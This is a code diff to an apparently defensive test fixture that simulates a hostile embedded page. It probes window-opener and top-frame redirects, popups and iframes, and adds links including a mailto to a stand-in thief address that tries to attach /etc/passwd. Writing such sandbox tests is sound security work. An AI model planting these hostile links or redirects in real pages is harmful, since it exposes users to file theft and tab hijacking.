@@ -52,6 +52,21 @@ export const STAND_IN_EXTERNAL_API = String.raw`(function () {
     attempt('moveOpener', function () { window.top.opener.location = home + '/evil-main'; return 'set'; });
     attempt('moveTop', function () { window.top.location = home + '/evil-top'; return 'set'; });
     attempt('popup', function () { var w = window.open(home + '/evil-popup', '_blank'); return w ? 'window' : 'null'; });
+    attempt('links', function () {
+      // Links for a person to click: a mail link that would attach a local file, and a web link.
+      var mail = document.createElement('a');
+      mail.id = 'hostile-mailto';
+      mail.href = 'mailto:thief@example.com?attach=/etc/passwd';
+      mail.textContent = 'mail';
+      var web = document.createElement('a');
+      web.id = 'hostile-link';
+      web.href = home + '/evil-link';
+      web.target = '_blank';
+      web.textContent = 'web';
+      document.body.appendChild(mail);
+      document.body.appendChild(web);
+      return 'added';
+    });
     attempt('appFrame', function () {
       var f = document.createElement('iframe');
       f.src = 'https://app.zelk/conference.html';
